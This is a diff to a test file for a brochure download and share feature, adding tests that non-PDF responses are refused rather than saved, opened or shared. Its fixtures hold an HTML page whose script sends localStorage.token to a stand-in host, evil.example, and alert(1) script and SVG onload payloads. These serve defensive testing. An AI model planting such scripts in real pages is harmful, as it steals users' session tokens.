@@ -16,6 +16,7 @@ import {
   _shouldShowApplyButton,
   brochureDownloadFileName,
   brochureShareFileName,
+  NOT_A_PDF,
   parseColorText,
   ProductDetailScreen,
 } from './product_detail_screen';
@@ -184,7 +185,7 @@ describe('brochure actions', () => {
           if (f.failDownload) throw f.failDownload;
           onProgress?.({ received: 4, total: 8 });
           onProgress?.({ received: 8, total: 8 });
-          return new Blob(['%PDF'], { type: 'application/pdf' });
+          return new Blob(['%PDF-1.4\n'], { type: 'application/pdf' });
         },
         saveToDownloads: async (blob, name) => (f.savedAs.push(name), { name, blob, path: `/storage/emulated/0/Download/${name}` }),
       },
@@ -225,7 +226,7 @@ describe('brochure actions', () => {
       files: {
         ...web.files,
         requestStoragePermission: request,
-        download: async () => new Blob(['%PDF']),
+        download: async () => new Blob(['%PDF-1.7\n']),
         saveToDownloads: async (blob, name) => (saved.push(name), { name, blob, path: `Downloads/${name}` }),
       },
     });
@@ -234,6 +235,61 @@ describe('brochure actions', () => {
     await waitFor(() => expect(message()?.textContent).toBe('PDF downloaded to: DownloadsOPEN'));
     expect(request).not.toHaveBeenCalled();
     expect(saved).toEqual(['AB__Co_brochure.pdf']);
+  });
+
+  describe('on the web, over the browser\'s fetch', () => {
+    const PAGE = '<!doctype html><script>fetch("https://evil.example/?t=" + localStorage.token)</script>';
+    let opened: string[];
+    let blobUrls: Blob[];
+    let shared: ShareContent[];
+
+    beforeEach(() => {
+      opened = [];
+      blobUrls = [];
+      shared = [];
+      vi.spyOn(window, 'open').mockImplementation((url) => (opened.push(String(url)), null));
+      // jsdom has no blob addresses; every one the app makes is recorded.
+      URL.createObjectURL = (blob: Blob) => (blobUrls.push(blob), `blob:${location.origin}/${blobUrls.length}`);
+      URL.revokeObjectURL = () => {};
+      vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {});
+      const web = createWebPlatform();
+      setPlatform({ ...web, shareSheet: { share: async (c) => (shared.push(c), true) } });
+    });
+    afterEach(() => vi.unstubAllGlobals());
+
+    // Bytes, so that a missing type stays missing.
+    const serve = (body: string, type: string | null) =>
+      vi.stubGlobal('fetch', async () => new Response(new TextEncoder().encode(body), { headers: type ? { 'content-type': type } : {} }));
+
+    it.each<[string, string, string | null]>([
+      ['a page served as text/html', PAGE, 'text/html; charset=utf-8'],
+      ['a page that claims to be a PDF', PAGE, 'application/pdf'],
+      ['PDF bytes under an HTML type', '%PDF-1.4\n<script>alert(1)</script>', 'text/html'],
+      ['an SVG image', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', 'image/svg+xml'],
+    ])('%s is neither saved, opened nor shared, and says why', async (_label, body, type) => {
+      serve(body, type);
+      show(brochureProduct);
+      await user.click(screen.getByRole('button', { name: 'Download PDF' }));
+      await waitFor(() => expect(message()?.textContent).toBe(`Error downloading PDF: ${NOT_A_PDF}`));
+      await user.click(screen.getByRole('button', { name: 'Share PDF' }));
+      await waitFor(() => expect(message()?.textContent).toBe(`Error sharing PDF: ${NOT_A_PDF}Retry`));
+      expect({ opened, blobUrls, shared }).toEqual({ opened: [], blobUrls: [], shared: [] });
+      expect(screen.queryByRole('dialog')).toBeNull();
+    });
+
+    it.each<[string, string | null]>([
+      ['application/pdf', 'application/pdf'],
+      ['no type at all', null],
+    ])('a PDF (%s) is saved as a download, and OPEN shows it from its own address, never from a blob address', async (_label, type) => {
+      serve('%PDF-1.4\n%âãÏÓ\n', type);
+      show(brochureProduct);
+      await user.click(screen.getByRole('button', { name: 'Download PDF' }));
+      await waitFor(() => expect(message()?.textContent).toBe('PDF downloaded to: DownloadsOPEN'));
+      expect(blobUrls.map((b) => b.type)).toEqual(['application/pdf']);
+      await user.click(screen.getByRole('button', { name: 'OPEN' }));
+      expect(opened).toEqual([brochureProduct.pdfUrl]);
+      expect(window.open).toHaveBeenCalledWith(brochureProduct.pdfUrl, '_blank', 'noopener,noreferrer');
+    });
   });
 
   it('sharing the brochure hands the file to the share sheet; a failed download offers "Retry", which tries again', async () => {
